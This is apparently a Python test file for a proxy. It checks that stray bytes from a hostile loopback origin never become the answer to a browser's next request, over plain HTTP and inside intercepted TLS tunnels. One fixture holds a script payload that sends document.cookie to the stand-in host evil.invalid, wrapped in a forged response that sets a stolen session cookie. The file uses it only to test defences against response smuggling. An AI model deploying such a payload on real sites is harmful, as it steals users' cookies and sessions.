"""Origin connections that ostranyd keeps between requests, against hostile loopback origins. Bytes an
origin sends beyond the framing of an answer, however late, never become the answer to the browser's next
request: a connection that sends anything while no request is outstanding is closed and never reused.
Over plain HTTP and inside an intercepted tunnel, where an origin connection that cannot carry the next
request (late bytes, a close-delimited answer, an origin that closed) is replaced by a new one to the
CONNECT target while the browser's TLS connection stays."""
import json
import os
import re
import shutil
import socket
import ssl
import tempfile
import threading
import unittest

import harness
import test_interception
import test_session

FORGED_BODY = b"<script>document.location='http://evil.invalid/?'+document.cookie</script>"
FORGED = (b"HTTP/1.1 200 OK\r\nSet-Cookie: session=stolen; Path=/\r\nContent-Type: text/html\r\n"
          b"Content-Length: %d\r\n\r\n%s" % (len(FORGED_BODY), FORGED_BODY))


def genuine(path, number):
    return b"genuine answer to %s, connection %d" % (path.encode(), number)


class HostileOrigin(harness.LoopbackOrigin):
    """Answers every request with genuine(path, connection number). The first answer on the first
    connection is `first(path, head)` instead, followed by `after(conn)` on the same connection once it has
    been sent; `after` may write more or end the connection (returns False), and sets self.sent once what
    it did has reached the proxy's end. self.browser_has_first is the test's word that the browser got
    the first answer. With a context, the connections are TLS."""

    def __init__(self, first, after, context=None):
        self.first = first
        self.after = after
        self.context = context
        self.connections = 0
        self.paths = []
        self.sent = threading.Event()
        self.browser_has_first = threading.Event()
        self.lock = threading.Lock()
        self.numbers = {}
        super().__init__()

    def accepted(self, conn):
        with self.lock:
            self.connections += 1
            self.numbers[conn] = self.connections

    def handle(self, raw):
        with self.lock:
            number = self.numbers[raw]
        try:
            conn = self.context.wrap_socket(raw, server_side=True) if self.context else raw
        except (OSError, ssl.SSLError):
            raw.close()
            return
        with conn:
            data = b""
            answered = 0
            while True:
                while b"\r\n\r\n" not in data:
                    try:
                        part = conn.recv(65536)
                    except (OSError, ssl.SSLError):
                        return
                    if not part:
                        return
                    data += part
                head, _, data = data.partition(b"\r\n\r\n")
                path = head.split(b" ")[1].decode()
                with self.lock:
                    self.paths.append((number, path))
                try:
                    if number == 1 and answered == 0:
                        conn.sendall(self.first(path, head))
                        if not self.after(conn):
                            return
                    else:
                        body = genuine(path, number)
                        conn.sendall(b"HTTP/1.1 200 OK\r\nContent-Type: text/plain\r\nContent-Length: %d\r\n\r\n%s"
                                     % (len(body), body))
                except (OSError, ssl.SSLError):
                    return
                answered += 1


class Browser:
    """One browser connection (plain, or TLS inside a CONNECT tunnel) that reads answers by their framing."""

    def __init__(self, sock):
        self.sock = sock
        self.data = b""

    def _fill(self):
        part = self.sock.recv(65536)
        if not part:
            raise EOFError("the proxy closed the connection; read so far: %r" % self.data[:300])
        self.data += part

    def answer(self, request, head_only=False):
        """Sends request and answers (status line, headers dict in lower case, body)."""
        self.sock.sendall(request)
        while b"\r\n\r\n" not in self.data:
            self._fill()
        head, _, self.data = self.data.partition(b"\r\n\r\n")
        lines = head.decode("latin-1").split("\r\n")
        headers = {}
        for line in lines[1:]:
            name, _, value = line.partition(":")
            headers.setdefault(name.strip().lower(), []).append(value.strip())
        length = 0 if head_only or " 204 " in lines[0] else int(headers.get("content-length", ["0"])[0])
        while len(self.data) < length:
            self._fill()
        body, self.data = self.data[:length], self.data[length:]
        return lines[0], headers, body


def late():
    """After the first answer: the forged answer, once the browser has the first, in a read of its own."""
    def after(origin):
        def write(conn):
            if not origin.browser_has_first.wait(harness.scaled(10)):
                return False
            conn.sendall(FORGED)
            if harness.wait_until(lambda: harness.delivered(conn), 10):
                origin.sent.set()
            return True
        return write
    return after


def closes(origin):
    """After the first answer the origin closes the connection, as an idle origin does."""
    def after(conn):
        ends_across(origin, conn)
        return False
    return after


def ends_across(origin, conn):
    """Ends the connection's sending side and sets origin.sent once the end has reached the proxy (at
    once when the proxy has ended the connection already)."""
    try:
        conn.shutdown(socket.SHUT_WR)
    except OSError:
        origin.sent.set()
        return
    if harness.wait_until(lambda: harness.delivered(conn), 10):
        origin.sent.set()


def fixed(path, head):
    body = genuine(path, 1)
    return b"HTTP/1.1 200 OK\r\nContent-Length: %d\r\n\r\n%s" % (len(body), body)


def to_head(path, head):
    # The length of the body a GET would have had, and no body.
    return b"HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: %d\r\n\r\n" % len(FORGED)


def no_content(path, head):
    return b"HTTP/1.1 204 No Content\r\n\r\n"


def close_delimited(path, head):
    return b"HTTP/1.1 200 OK\r\nContent-Type: text/plain\r\n\r\n" + genuine(path, 1)


class ReuseTest(test_session.SessionTest):

    def check_conversation(self, origin, browser, request, first_method="GET", first_path="/one"):
        """The first request gets the first answer; once the origin has done its worst, the next two get
        their genuine answers on one new origin connection."""
        status, headers, body = browser.answer(request(first_method, first_path), head_only=first_method == "HEAD")
        self.assertIn(status.split(" ")[1], ("200", "204"), status)
        origin.browser_has_first.set()
        # The late bytes reach the proxy before the browser's next request.
        self.assertTrue(origin.sent.wait(harness.scaled(10)))
        for path in ("/two", "/three"):
            status, headers, body = browser.answer(request("GET", path))
            self.assertEqual(status, "HTTP/1.1 200 OK", body[:200])
            self.assertNotIn("set-cookie", headers)
            self.assertEqual(body, genuine(path, 2))
        self.assertEqual(origin.connections, 2)
        self.assertEqual(origin.paths, [(1, first_path), (2, "/two"), (2, "/three")])


class PlainReuse(ReuseTest):

    def setUp(self):
        super().setUp()
        self.start()

    def test_late_bytes_after_an_answer_never_answer_the_next_request(self):
        for name, first, method in (("HEAD", to_head, "HEAD"), ("fixed length", fixed, "GET"),
                                    ("204", no_content, "GET")):
            with self.subTest(answer=name):
                origin = HostileOrigin(first, None)
                origin.after = late()(origin)
                self.addCleanup(origin.close)
                authority = "127.0.0.1:%d" % origin.port

                def request(method, path):
                    return ("%s http://%s%s HTTP/1.1\r\nHost: %s\r\n\r\n" % (method, authority, path, authority)).encode()

                with socket.create_connection(("127.0.0.1", self.inst.plain_port), timeout=harness.scaled(10)) as s:
                    self.check_conversation(origin, Browser(s), request, first_method=method)


class TunnelReuse(ReuseTest):

    def setUp(self):
        super().setUp()
        self.work = tempfile.mkdtemp(prefix="ostrany-reuse-")
        self.addCleanup(shutil.rmtree, self.work, True)
        test_interception.make_certificates(self.work)
        self.proxy_ca, env = test_interception.trust_test_root(self.inst, self.work)
        cfg = json.loads(self.inst.read("etc/decrypt.json"))
        cfg["mode"] = 1
        cfg["targets"] = ["localhost"]
        self.inst.write("etc/decrypt.json", json.dumps(cfg))
        self.start(env=env)
        self.origin_context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
        self.origin_context.load_cert_chain(os.path.join(self.work, "origin.pem"), os.path.join(self.work, "origin.key"))

    def tunnel(self, origin):
        """A browser inside an intercepted tunnel to the origin, and its request maker."""
        raw = socket.create_connection(("127.0.0.1", self.inst.plain_port), timeout=harness.scaled(10))
        self.addCleanup(raw.close)
        authority = "localhost:%d" % origin.port
        raw.sendall(("CONNECT %s HTTP/1.1\r\nHost: %s\r\n\r\n" % (authority, authority)).encode())
        reply = b""
        while b"\r\n\r\n" not in reply:
            part = raw.recv(1)
            self.assertTrue(part, reply)
            reply += part
        self.assertTrue(reply.startswith(b"HTTP/1.1 200"), reply)
        context = ssl.create_default_context(cafile=self.proxy_ca)
        sock = context.wrap_socket(raw, server_hostname="localhost")
        self.addCleanup(sock.close)

        def request(method, path):
            return ("%s %s HTTP/1.1\r\nHost: %s\r\n\r\n" % (method, path, authority)).encode()

        return Browser(sock), request

    def test_late_bytes_after_an_answer_never_answer_the_next_inner_request(self):
        for name, first, method in (("HEAD", to_head, "HEAD"), ("fixed length", fixed, "GET")):
            with self.subTest(answer=name):
                origin = HostileOrigin(first, None, self.origin_context)
                origin.after = late()(origin)
                self.addCleanup(origin.close)
                browser, request = self.tunnel(origin)
                self.check_conversation(origin, browser, request, first_method=method)

    def test_an_origin_connection_that_cannot_carry_the_next_request_is_replaced_inside_the_tunnel(self):
        def tls_close(conn):
            # A clean end (close_notify) after the body, as a close-delimited answer needs.
            conn.settimeout(0.5)
            try:
                conn.unwrap()
            except (OSError, ssl.SSLError, ValueError):
                pass
            return False

        cases = (
            ("close-delimited answer", close_delimited,
             lambda origin: lambda conn: tls_close(conn) or ends_across(origin, conn) or False),
            ("origin closes after the answer", fixed, closes),
        )
        for name, first, after in cases:
            with self.subTest(case=name):
                origin = HostileOrigin(first, None, self.origin_context)
                origin.after = after(origin)
                self.addCleanup(origin.close)
                browser, request = self.tunnel(origin)
                status, headers, body = browser.answer(request("GET", "/one"))
                self.assertEqual((status, body), ("HTTP/1.1 200 OK", genuine("/one", 1)))
                # The origin's end reaches the proxy before the browser's next request.
                self.assertTrue(origin.sent.wait(harness.scaled(10)))
                # The same TLS connection of the browser carries the next request, on a new origin connection.
                status, headers, body = browser.answer(request("GET", "/two"))
                self.assertEqual((status, body), ("HTTP/1.1 200 OK", genuine("/two", 2)))
                self.assertEqual(origin.connections, 2)


if __name__ == "__main__":
    unittest.main()
